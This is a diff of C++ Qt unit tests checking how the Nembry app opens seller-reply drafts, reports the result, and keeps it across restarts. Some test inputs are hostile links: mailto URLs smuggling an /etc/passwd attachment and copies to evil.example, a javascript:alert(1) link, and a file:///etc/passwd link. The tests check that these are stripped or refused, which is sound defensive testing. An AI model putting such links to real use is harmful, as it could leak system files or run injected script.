@@ -2,6 +2,7 @@
 
 #include "agent/SafeURLOpener.h"
 #include "engine/EngineClient.h"
+#include "foundation/defaults/Defaults.h"
 #include "foundation/time/AppTimeZone.h"
 #include "uikit/OVButtonStyles.h"
 #include "uikit/OVHoverRow.h"
@@ -9,6 +10,8 @@
 #include "DrawerRowFixture.h"
 #include "FakeWorkspace.h"
 #include "QtPrinters.h"
+#include "RecordingDesktop.h"
+#include "WaitUntil.h"
 
 #include <QAction>
 #include <QEnterEvent>
@@ -457,11 +460,14 @@ OutreachRecord drafted(const QString& platform, const QString& draftURL, qint64 
 
 const QString kMailDraft = QStringLiteral("mailto:abc@sale.craigslist.org?subject=Desk&body=Still%20there%3F");
 
-// The drafted lines say a draft opened only when it opened on this computer.
+// The drafted lines say what happened to the draft on this computer: opened, failed, refused or not tried here.
 TEST(OutreachDrawerRowTexts, ADraftIsSaidToHaveOpenedOnlyWhenItDid)
 {
     const QStringList mailOpened{"Draft opened in your mail app. Press Send there — Nembry never sends.",
                                  "Waiting for the seller’s reply."};
+    const QString kWatching = QStringLiteral("Checking that conversation for the seller’s reply every 2 hours.");
+    OutreachRecord page = drafted("facebook", "https://www.facebook.com/marketplace/item/1");
+    page.watchUntilMs = kOutreachNowMs + kHourMs;
     const struct {
         const char* name;
         OutreachRecord record;
@@ -476,28 +482,42 @@ TEST(OutreachDrawerRowTexts, ADraftIsSaidToHaveOpenedOnlyWhenItDid)
          OutreachDraftOutcome{},
          {"No mail app opened the draft. Set a default mail app, then press Open draft."},
          true},
-        {"drafted, not opened here",
+        {"drafted, not tried on this computer",
          drafted("craigslist", kMailDraft),
          std::nullopt,
-         {"A reply to the seller is drafted. Press Open draft, then Send in your mail app — Nembry never sends."},
+         {"Nembry wrote a reply to the seller. Press Open draft to see it in your mail app, then Send there — Nembry "
+          "never sends."},
          true},
+        {"a link that is no plain draft",
+         drafted("craigslist", "mailto:a@x.example,b@y.example"),
+         OutreachDraftOutcome{std::nullopt, true},
+         {"Nembry didn’t open this draft: its link isn’t a plain mail address or a web page. Write to the seller from "
+          "the listing."},
+         false},
         {"drafted by the agent, nothing to open here", record("drafted", "craigslist"), std::nullopt, mailOpened,
          false},
-        {"chat opened",
-         drafted("facebook", "https://l/1"),
+        {"listing opened",
+         page,
          OutreachDraftOutcome{Where::browser},
-         {kFacebookTyped},
+         {"The listing opened in your browser. Message the seller there — Nembry never sends.", kWatching},
          false},
-        {"chat did not open",
-         drafted("facebook", "https://l/1"),
+        {"listing did not open",
+         page,
          OutreachDraftOutcome{},
-         {"The listing’s chat didn’t open in your browser. Press Open draft to try again."},
+         {"The listing didn’t open in your browser. Press Open listing to try again.", kWatching},
+         true},
+        {"listing not tried on this computer",
+         page,
+         std::nullopt,
+         {"Press Open listing to message the seller in your browser — Nembry never sends.", kWatching},
          true},
     };
     for (const auto& row : rows) {
         EXPECT_EQ(OutreachDrawerRow::detailLines(row.record, kOutreachNow, row.draft), row.lines) << row.name;
         EXPECT_EQ(OutreachDrawerRow::offersDraft(row.record, row.draft), row.offersDraft) << row.name;
     }
+    EXPECT_EQ(OutreachDrawerRow::openDraftLabel(drafted("craigslist", kMailDraft)), QStringLiteral("Open draft"));
+    EXPECT_EQ(OutreachDrawerRow::openDraftLabel(page), QStringLiteral("Open listing"));
 }
 
 // Contact, then the server's draft: it opens through this desktop once, and the row follows what happened.
@@ -509,22 +529,34 @@ TEST_F(OutreachDrawerRowActionTest, ContactOpensTheServersDraftThroughTheDesktop
         QString draftURL;
         bool mailApp; // the desktop has a mail app that takes the draft
         std::optional<Where> opened;
+        std::optional<MailDraft> mail; // what the mail app was handed
+        bool offeredAgain;
     };
+    const MailDraft desk{QStringLiteral("abc@sale.craigslist.org"), QStringLiteral("Desk"),
+                         QStringLiteral("Still there?")};
     const Case cases[] = {
-        {"mail draft, a mail app", "craigslist", kMailDraft, true, Where::mailApp},
-        {"mail draft, no mail app", "craigslist", kMailDraft, false, std::nullopt},
-        {"the listing's chat", "facebook", "https://www.facebook.com/marketplace/item/1", true, Where::browser},
-        {"not a link to open", "craigslist", "javascript:alert(1)", true, std::nullopt},
+        {"mail draft, a mail app", "craigslist", kMailDraft, true, Where::mailApp, desk, false},
+        {"mail draft, no mail app", "craigslist", kMailDraft, false, std::nullopt, desk, true},
+        {"a mail draft that names an attachment and copies", "craigslist",
+         kMailDraft + "&attach=%2Fetc%2Fpasswd&cc=%27x%40evil.example%27", true, Where::mailApp, desk, false},
+        {"two recipients", "craigslist", "mailto:a@x.example,b@y.example?body=Hi", true, std::nullopt, std::nullopt,
+         false},
+        {"the listing's page", "facebook", "https://www.facebook.com/marketplace/item/1", true, Where::browser,
+         std::nullopt, false},
+        {"not a link to open", "craigslist", "javascript:alert(1)", true, std::nullopt, std::nullopt, false},
+        {"a file", "craigslist", "file:///etc/passwd", true, std::nullopt, std::nullopt, false},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
-        QList<QUrl> mails;
+        QList<MailDraft> mails;
         OutreachDrafts& drafts = OutreachDrafts::install(
-            *client, {[&](const QUrl& mailto, MessageComposer::Opened opened) {
-                          mails.append(mailto);
+            *client, {[&](const MailDraft& mail, MessageComposer::Opened opened) {
+                          mails.append(mail);
                           opened(c.mailApp ? std::optional(DraftApp::mail) : std::nullopt);
                       },
-                      [](const QUrl& page) { return SafeURLOpener::open(page); }});
+                      [](const QUrl& page) { return SafeURLOpener::open(page); },
+                      {},
+                      {}});
         const qsizetype pagesBefore = workspace.fake->opened().size();
         OutreachRecord ranked = record("ranked", c.platform);
         ranked.listings = {listing("https://l/1")};
@@ -542,32 +574,120 @@ TEST_F(OutreachDrawerRowActionTest, ContactOpensTheServersDraftThroughTheDesktop
         ASSERT_TRUE(drafts.outcome("o1"));
         EXPECT_EQ(drafts.outcome("o1")->opened, c.opened);
         const auto attempts = [&] { return mails.size() + workspace.fake->opened().size() - pagesBefore; };
-        EXPECT_EQ(mails.size(), c.draftURL.startsWith("mailto:") ? 1 : 0);
+        EXPECT_EQ(mails, c.mail ? QList<MailDraft>{*c.mail} : QList<MailDraft>{});
         EXPECT_EQ(workspace.fake->opened().size() - pagesBefore, c.opened == Where::browser ? 1 : 0);
         // Once: later polls of the same draft open nothing more.
         const qsizetype tried = attempts();
         client->setPendingOutreach({drafted(c.platform, c.draftURL, 3)});
         EXPECT_EQ(attempts(), tried);
 
-        // A draft that did not open is offered again from the row.
+        // A draft that did not open is offered again from the row; one that cannot open is not.
         OutreachDrawerRow shown(drafted(c.platform, c.draftURL, 3), *client, kOutreachNow, drafts.outcome("o1"));
-        EXPECT_EQ(shown.openDraftButton() != nullptr, !c.opened);
+        EXPECT_EQ(shown.openDraftButton() != nullptr, c.offeredAgain);
     }
 }
 
 TEST_F(OutreachDrawerRowActionTest, OpenDraftOpensItAgain)
 {
-    QList<QUrl> mails;
-    OutreachDrafts::install(*client, {[&](const QUrl& mailto, MessageComposer::Opened opened) {
-                                          mails.append(mailto);
+    QList<MailDraft> mails;
+    OutreachDrafts::install(*client, {[&](const MailDraft& mail, MessageComposer::Opened opened) {
+                                          mails.append(mail);
                                           opened(DraftApp::mail);
                                       },
+                                      {},
+                                      {},
                                       {}});
     OutreachDrawerRow row(drafted("craigslist", kMailDraft), *client, kOutreachNow);
     ASSERT_NE(row.openDraftButton(), nullptr);
     QTest::mouseClick(row.openDraftButton(), Qt::LeftButton);
-    EXPECT_EQ(mails, QList<QUrl>{QUrl(kMailDraft)});
+    const MailDraft desk{"abc@sale.craigslist.org", "Desk", "Still there?"};
+    EXPECT_EQ(mails, QList<MailDraft>{desk});
     EXPECT_EQ(OutreachDrafts::of(*client).outcome("o1"), OutreachDraftOutcome{Where::mailApp});
+}
+
+// What became of a draft outlasts a restart of the app, under the account it belongs to; the account's outreach that
+// is no longer listed is forgotten.
+TEST_F(OutreachDrawerRowActionTest, WhatBecameOfADraftIsToldAfterARestart)
+{
+    const auto defaults = Defaults::inMemory();
+    QString account = QStringLiteral("user-1");
+    const auto deps = [&](bool mailApp) {
+        OutreachDrafts::Deps d;
+        d.openMail = [mailApp](const MailDraft&, MessageComposer::Opened opened) {
+            opened(mailApp ? std::optional(DraftApp::mail) : std::nullopt);
+        };
+        d.openPage = [](const QUrl&) { return true; };
+        d.defaults = [defaults] { return defaults; };
+        d.account = [&account] { return std::optional(account); };
+        return d;
+    };
+    OutreachRecord mail = drafted("craigslist", kMailDraft);
+    OutreachRecord page = drafted("facebook", "https://www.facebook.com/marketplace/item/1");
+    page.outreachId = QStringLiteral("o2");
+    OutreachRecord refused = drafted("craigslist", "mailto:a@x.example,b@y.example");
+    refused.outreachId = QStringLiteral("o3");
+    client->setPendingOutreach({mail, page, refused});
+    OutreachDrafts::install(*client, deps(false)).open(mail);
+    OutreachDrafts::of(*client).open(page);
+    OutreachDrafts::of(*client).open(refused);
+
+    // The next run: nothing kept in memory.
+    OutreachDrafts& restarted = OutreachDrafts::install(*client, deps(true));
+    EXPECT_EQ(restarted.outcome("o1"), OutreachDraftOutcome{});
+    EXPECT_EQ(restarted.outcome("o2"), OutreachDraftOutcome{Where::browser});
+    EXPECT_EQ(restarted.outcome("o3"), (OutreachDraftOutcome{std::nullopt, true}));
+    OutreachDrawerRow shown(mail, *client, kOutreachNow, restarted.outcome("o1"));
+    ASSERT_NE(shown.openDraftButton(), nullptr);
+    QTest::mouseClick(shown.openDraftButton(), Qt::LeftButton);
+    EXPECT_EQ(OutreachDrafts::install(*client, deps(true)).outcome("o1"), OutreachDraftOutcome{Where::mailApp});
+
+    // Another account sees none of it; a listing gone from the account's outreach is forgotten.
+    account = QStringLiteral("user-2");
+    EXPECT_FALSE(OutreachDrafts::of(*client).outcome("o2"));
+    account = QStringLiteral("user-1");
+    client->setPendingOutreach({page});
+    OutreachDrafts& later = OutreachDrafts::install(*client, deps(true));
+    EXPECT_FALSE(later.outcome("o1"));
+    EXPECT_EQ(later.outcome("o2"), OutreachDraftOutcome{Where::browser});
+
+    // Contact again: the new draft's fate is yet to come.
+    later.expect(page);
+    EXPECT_FALSE(OutreachDrafts::install(*client, deps(true)).outcome("o2"));
+}
+
+// The drafts layer as the app runs it, with this desktop's own handlers: a mail app there or not.
+TEST_F(OutreachDrawerRowActionTest, TheLiveDraftsReachTheDesktopsMailAppOnlyAsTheDraft)
+{
+    for (const bool mailApp : {true, false}) {
+        SCOPED_TRACE(mailApp ? "a mail app" : "no mail app");
+        RecordingDesktop desktop;
+        if (mailApp)
+            desktop.handler(QStringLiteral("mailto"));
+        OutreachDrafts& drafts = OutreachDrafts::install(*client, OutreachDrafts::Deps::live());
+        OutreachRecord ranked = record("ranked", "craigslist");
+        ranked.listings = {listing("https://l/1")};
+        ranked.updatedAtMs = 1;
+        client->setPendingOutreach({ranked});
+        OutreachDrawerRow row(ranked, *client, kOutreachNow);
+        row.show();
+        QTest::mouseClick(row.contactButtons().first(), Qt::LeftButton);
+        client->setPendingOutreach(
+            {drafted("craigslist", kMailDraft + "&attach=%2Fetc%2Fpasswd&bcc=%22x%40evil.example%22", 2)});
+        // The mail app's starter may take longer than the wait after which a draft counts as opened.
+        ASSERT_TRUE(
+            waitUntil([&] { return drafts.outcome("o1").has_value() && (!mailApp || !desktop.handed().isEmpty()); },
+                      std::chrono::seconds(20)));
+
+        EXPECT_EQ(desktop.handed(), mailApp ? QStringList{"mailto:abc@sale.craigslist.org?subject=Desk"
+                                                          "&body=Still%20there%3F"}
+                                            : QStringList{});
+        OutreachDrawerRow shown(drafted("craigslist", kMailDraft, 2), *client, kOutreachNow, drafts.outcome("o1"));
+        EXPECT_EQ(OutreachDrawerRow::detailLines(shown.record(), kOutreachNow, drafts.outcome("o1")).value(0),
+                  mailApp
+                      ? QStringLiteral("Draft opened in your mail app. Press Send there — Nembry never sends.")
+                      : QStringLiteral("No mail app opened the draft. Set a default mail app, then press Open draft."));
+        EXPECT_EQ(shown.openDraftButton() != nullptr, !mailApp);
+    }
 }
 
 } // namespace
